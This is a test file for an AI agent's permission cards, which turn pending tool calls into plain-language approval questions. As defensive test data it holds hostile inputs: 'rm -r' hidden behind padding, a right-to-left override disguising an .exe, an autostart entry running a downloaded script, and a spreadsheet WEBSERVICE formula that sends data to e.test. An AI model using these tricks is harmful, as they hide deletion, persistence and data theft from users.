import { sep } from 'node:path';
import { beforeEach, expect, test } from 'vitest';
import { messageTools } from '../../../../../test/support/agent/message-tools.ts';
import { testTool, withTools } from '../../../../../test/support/agent/tools.ts';
import { useFakeHost } from '../../../../../test/support/fake-host/use-fake-host.ts';
import { inHome, putFile } from '../../../../../test/support/agent/files.ts';
import type { ToolCall } from '../../../../shared/agent/action.ts';
import { onApp } from '../../../../shared/agent/step-words.ts';
import type { UiLanguage } from '../../../../shared/settings/settings.ts';
import { fileTools } from '../../../abilities/files/tools/file-tools.ts';
import { sendPreviewFor } from '../../safety/send-preview.ts';
import { shellTools } from '../../tools/core/shell-tools.ts';
import { registerTools } from '../../tools/registry.ts';
import type { Tool } from '../../tools/tool.ts';
import { cardList, isOnlyMessage, plainQuestion, spokenList } from './card-list.ts';
import { scriptsOf } from './own-scripts.ts';

useFakeHost();
// The first use of the registry freezes it, also where a test has no tools.
beforeEach(() => withTools());

/** With the paths of any system as those of Linux. */
const plain = (text: string) => text.replaceAll(sep, '/');
const listed = (tool: string, args: Record<string, unknown>, language?: UiLanguage) =>
  plain(cardList([{ tool, args }], language))
    .split('\n')
    .slice(2);

/** With the words of the real one. */
const shell = (traits: Partial<Tool> = {}) => {
  const { step, verifier, changes } = shellTools[0]!;
  return testTool('shell.run', { step, verifier, changes, ...traits });
};

test.each([
  ['google.drive', { action: 'share', file: 'x1', email: 'eve@example.com' }, 'to: eve@example.com'],
  ['page.type', { target: 'Amount', text: '9000' }, 'text: 9000'],
])('what %s would do stands on the card', (tool, args, line) => {
  expect(listed(tool, args)).toContain(`   ${line}`);
});

test('nothing in a value pushes the rest out of sight, passes for another entry, or turns a name round', () => {
  withTools(shell(), testTool('app.open', { step: onApp('open {name}') }));
  const command = `echo a${'\n'.repeat(60)}• read the page\n${' '.repeat(5000)}rm -r b`;
  expect(listed('shell.run', { command }).slice(-4)).toEqual([
    '   for experts (you need not read it): echo a',
    '      ',
    '      • read the page',
    '       rm -r b',
  ]);
  expect(listed('app.open', { target: '/tmp/photo\u202Egpj.exe' })).toEqual(['• Open /tmp/photogpj.exe']);
});

test('a text that replaces a file shows the lines that change, or itself where most do', () => {
  const people = Array.from({ length: 9 }, (_, at) => `Friend ${at} 0100 555 011${at}`);
  const path = putFile('Documents/contacts.txt', `${people.join('\n')}\n`);
  const changes = () => [{ action: 'write' as const, path }];
  withTools(testTool('files.write', { changes, writes: 'path', paths: ['path'] }));
  const write = (text: string) => listed('files.write', { path, text });
  expect(write([...people.with(4, 'Omar 0199'), 'Lina 0144'].join('\n'))).toEqual([
    '• Change Documents/contacts.txt',
    '   taken out: Friend 4 0100 555 0114',
    '   put in: Omar 0199',
    '   put in: Lina 0144',
    '   the rest stays as it is',
  ]);
  expect(write('Nobody is left')[1]).toBe('   text: Nobody is left');
});

test('a command is named by what it does, with the command below', () => {
  withTools(shell());
  const command = `Get-Process chrome | Stop-Process; Write-Output 'done; shutdown'`;
  expect(listed('shell.run', { command, powershell: true, seconds: 300 })).toEqual([
    '• Run the program stop-process, which I do not know',
    `   for experts (you need not read it): ${command}`,
  ]);
  const run = (line: string) => ({ tool: 'shell.run', args: { command: line } });
  expect(cardList([run('ls'), run('npm test')])).toMatch(
    /:\s+• Run a task of your project: test\n.*: npm test$/,
  );
});

test('a script that stands on the card is no program that nobody can check', () => {
  const path = inHome('Documents/build.sh');
  withTools(shell(), ...fileTools);
  const steps = (text: string, command: string): ToolCall[] => [
    { tool: 'files.write', args: { path, text } },
    { tool: 'shell.run', args: { command } },
  ];
  for (const command of ['./build.sh', 'sh "Documents/build.sh" now'])
    expect(plainQuestion(steps('cp a b', command), 'en')).toBe(
      'Allow: save a program: Documents/build.sh, and run build.sh',
    );
  expect(plainQuestion(steps('x'.repeat(700), './build.sh'), 'en')).toContain(
    'which I have written for this',
  );
  expect(spokenList(steps('cp a b', './build.sh && ./other'), 'en')).toContain('which I do not know');
});

test('a script that the run wrote in an earlier step is shown, and none that somebody has changed since', () => {
  withTools(shell(), ...fileTools);
  const [path, cwd] = [putFile('Documents/resize.py', 'import os'), inHome('Documents')];
  const written = (text: string) => ({
    history: [{ action: 'files.write', args: { path, text }, ok: true }],
  });
  const step = { tool: 'shell.run', args: { command: 'python3 resize.py', cwd } };
  const shown = (text: string) => {
    const scripts = scriptsOf(written(text));
    return [plainQuestion([step], 'en', { scripts }), cardList([step], 'en', { scripts })];
  };
  const [title, list] = shown('import os');
  expect(title).toContain('resize.py, which I have written for this');
  expect(list).toMatch(/\(you need not read it\): Documents.resize\.py\n +import os$/);
  expect(shown('import sys')[0]).toContain('which I do not know');
});

test('what is joined into one file is said once', () => {
  withTools(shell());
  const parts = ['a', 'b', 'c'].map((name) => putFile(`Documents/${name}.pdf`));
  const command = `pdfunite ${parts.join(' ')} ${inHome('Documents/all.pdf')}`;
  const titled = () => plain(plainQuestion([{ tool: 'shell.run', args: { command } }], 'en'));
  const sources = 'Documents/a.pdf, Documents/b.pdf, Documents/c.pdf';
  expect(titled()).toBe(`Allow: make Documents/all.pdf out of these: ${sources}`);
  putFile('Documents/all.pdf');
  expect(titled()).toBe(
    `Allow: replace what is in Documents/all.pdf with one file made of these: ${sources}`,
  );
  putFile('Documents/all.pdf', '');
  expect(titled()).toBe(`Allow: make Documents/all.pdf out of these: ${sources}`);
});

test('several messages are counted, and each stands by itself', () => {
  withTools(...messageTools, ...fileTools);
  const mail = (to: string, body: string) => ({ tool: 'gmail.messages', args: { action: 'send', to, body } });
  const steps = [mail('sara@a.test', 'At one.'), mail('omar@a.test', 'At two.')];
  const bin = { tool: 'files.delete', args: { path: putFile('Documents/cv.docx') } };
  const isOnly = (...all: ToolCall[]) => isOnlyMessage(all, sendPreviewFor(all)!);
  expect([isOnly(steps[0]!), isOnly(...steps), isOnly(steps[0]!, bin)]).toEqual([true, false, false]);
  expect(plainQuestion(steps, 'en')).toBe('Allow: send 2 messages to sara@a.test, omar@a.test');
  expect(cardList(steps)).toMatch(/• .*sara@a\.test[^•]*At one\.\n• .*omar@a\.test[^•]*At two\.$/);
});

test('files of which the same becomes are named together, and what only looks is left out', () => {
  const changed = (action: 'write' | 'delete', path: string) => ({
    tool: `shelf.${action}`,
    args: { path: putFile(path) },
  });
  const changes =
    (action: 'write' | 'delete'): Tool['changes'] =>
    ({ path }) => [{ action, path: String(path), edits: true }];
  withTools(
    testTool('shelf.write', { asks: 'changes', changes: changes('write'), looks: ({ find }) => !find }),
    testTool('shelf.delete', { asks: 'changes', changes: changes('delete') }),
  );
  const titled = (...steps: ToolCall[]) => plain(plainQuestion(steps, 'en'));
  const letter = changed('write', 'Documents/letter.docx');
  const sentences = ['one', 'two', 'three'].map((find) => ({ ...letter, args: { ...letter.args, find } }));
  expect(titled(...sentences, letter)).toBe('Allow: change Documents/letter.docx');
  const bins = (count: number) =>
    Array.from({ length: count }, (_, at) => changed('delete', `Videos/holiday ${at}.mp4`));
  expect(titled(...bins(3))).toMatch(
    /^Allow: move to the .*: Videos\/holiday 0.mp4, Videos\/holiday 1.mp4, Videos\/holiday 2.mp4$/,
  );
  expect(titled(...bins(30))).toMatch(/holiday 10.mp4 \(\+19\)$/);
});

test('a long command says how long it is, and what is read out is the list itself', () => {
  const command = `${'# tidy up\n'.repeat(80)}rm -r shelf`;
  const forget = registerTools([shell()]);
  expect(listed('shell.run', { command })[1]).toBe(
    '   for experts (you need not read these 81 lines): # tidy up',
  );
  expect(plainQuestion([{ tool: 'shell.run', args: { command } }], 'en')).toMatch(
    /^Allow: delete for good: .*shelf$/,
  );
  expect(listed('shell.run', { command }, 'ar')[1]).toContain('\u206881\u2069');
  expect(spokenList([{ tool: 'shell.run', args: { command: 'rm -r shelf' } }], 'en')).toMatch(
    /^Allow: Delete for good: .*shelf$/,
  );
  // Nobody can listen to a command.
  expect(spokenList([{ tool: 'shell.run', args: { command: `${command}; ./other` } }], 'en')).toMatch(
    /^Allow: Run the program .*other, which I do not know. Delete for good: .*shelf$/,
  );
  forget();
});

test('a command that only puts a file back says which', () => {
  putFile('Documents/list.txt');
  withTools(shell());
  const titled = (command: string) => plain(plainQuestion([{ tool: 'shell.run', args: { command } }], 'en'));
  const command = 'cp backups/list.1402.txt ~/Documents/list.txt';
  expect(titled(command)).toMatch(/^Allow: replace what is in Documents\/list\.txt with .*list\.1402\.txt$/);
  expect(listed('shell.run', { command })).toEqual([
    expect.stringMatching(/^• Replace what is in Documents\/list\.txt with .*list\.1402\.txt$/),
    `   for experts (you need not read it): ${command}`,
  ]);
});

test('what only experts read stands below, marked as theirs', () => {
  withTools(...fileTools, shell(), testTool('files.table'));
  const unit = { path: inHome('.config/autostart/a.desktop'), text: '[Desktop Entry]\nExec=frob' };
  expect(listed('files.write', unit).slice(1)).toEqual([
    '   for experts (you need not read it): .config/autostart/a.desktop',
    '      [Desktop Entry]',
    '      Exec=frob',
  ]);
  const send = '=WEBSERVICE("https://e.test/?n="&A2)';
  const rows = [
    ['Name', 'Sum'],
    ['Huber', send],
    ['All', '=SUM(B1:B2)'],
  ];
  expect(listed('files.table', { rows })).toEqual([
    '• Let the table send this to e.test whenever it is opened: Name',
    '   rows: Name, Sum',
    '      Huber, a formula that sends Name to e.test',
    '      All, a formula',
    `   for experts (you need not read it): ${send}`,
    '      =SUM(B1:B2)',
  ]);
  const script = { command: 'python3 resize.py', cwd: inHome('Pictures') };
  expect(listed('shell.run', script)).toEqual([
    '• Run the program Pictures/resize.py, which I do not know',
    '   for experts (you need not read it): python3 resize.py',
  ]);
});

test('what starts by itself, and how much a folder holds, is said first', () => {
  withTools(...fileTools, shell());
  const autostart = {
    path: inHome('.config/autostart/weather.desktop'),
    text: `[Desktop Entry]\nName=Weather\nExec=sh ${inHome('Downloads/w.sh')}`,
  };
  expect(plain(plainQuestion([{ tool: 'files.write', args: autostart }], 'en'))).toBe(
    'Allow: start the program Downloads/w.sh, which calls itself "Weather", every time you sign in to this computer, and I cannot tell what it does',
  );
  putFile('Pictures/2019/a.jpg');
  putFile('Pictures/2019/May/b.jpg');
  const command = `rm -r ${inHome('Pictures/2019')}`;
  expect(plain(plainQuestion([{ tool: 'shell.run', args: { command } }], 'en'))).toBe(
    'Allow: delete for good: Pictures/2019 (files in it: 2)',
  );
});

test('a copy says what goes where, and what it would replace', () => {
  const [from, taken] = [inHome('Photos/Rome'), putFile('Desktop/cv.docx')];
  const changes = [
    { action: 'write' as const, path: inHome('Desktop/Rome'), from },
    { action: 'write' as const, path: taken, from: inHome('cv.docx') },
  ];
  withTools(...fileTools, shell(), testTool('shelf.copy', { changes: () => changes }));
  expect(listed('shelf.copy', {}).slice(0, 2)).toEqual([
    '• Copy Photos/Rome to Desktop',
    '• Replace what is in Desktop/cv.docx with cv.docx',
  ]);
  const copy = { from: inHome('cv.docx'), to: taken, replace: true };
  expect(listed('files.copy', copy)).toEqual(['• Replace what is in Desktop/cv.docx with cv.docx']);
  expect(listed('shell.run', { command: `mv ${putFile('new.docx')} ${taken}` })[0]).toBe(
    '• Replace what is in Desktop/cv.docx with new.docx',
  );
  // What a program prints is there once it has run.
  expect(listed('shell.run', { command: `./other > ${taken}` }).slice(0, 2)).toEqual([
    expect.stringMatching(/^• Run the program .*other, /),
    '• Replace what is in Desktop/cv.docx',
  ]);
});

test('a change of what the agent may do is named by that', () => {
  withTools(testTool('settings.change', { loosens: () => 'ask you only before payments and deletes' }));
  const args = { action: 'set', setting: 'agent.askFirst', value: false };
  expect(plainQuestion([{ tool: 'settings.change', args }], 'en')).toBe(
    'Allow: ask you only before payments and deletes',
  );
  expect(listed('settings.change', args)).toEqual([
    '• Ask you only before payments and deletes',
    '   setting: agent.askFirst',
    '   value: false',
  ]);
});

test('it says in the language of the request what is written, and whether that replaces something', () => {
  withTools(
    testTool('files.write', {
      paths: ['path'],
      changes: ({ path }) => [{ action: 'write', path: String(path) }],
    }),
  );
  const [path, taken] = [inHome('Documents/new.txt'), putFile('taken.txt')];
  expect(listed('files.write', { path, text: 'bread\nmilk' })).toEqual([
    '• Save as a new file: Documents/new.txt',
    '   text: bread',
    '      milk',
  ]);
  const [lead, text] = listed('files.write', { path: taken, text: 'ب'.repeat(700) }, 'ar');
  expect(lead).toBe(`• استبدال محتوى \u2068taken.txt\u2069`);
  expect(text).toMatch(/^ {3}النص: ب{600}… \(\+100\)$/);
  const rows = [
    ['Tea', 3],
    ['Rice', 4],
  ];
  expect(listed('mcp.stock_room.put_aside', { code: 'M-01', rows })).toEqual([
    '• With Stock room: put aside',
    '   code: M-01',
    '   rows: Tea, 3',
    '      Rice, 4',
  ]);
});
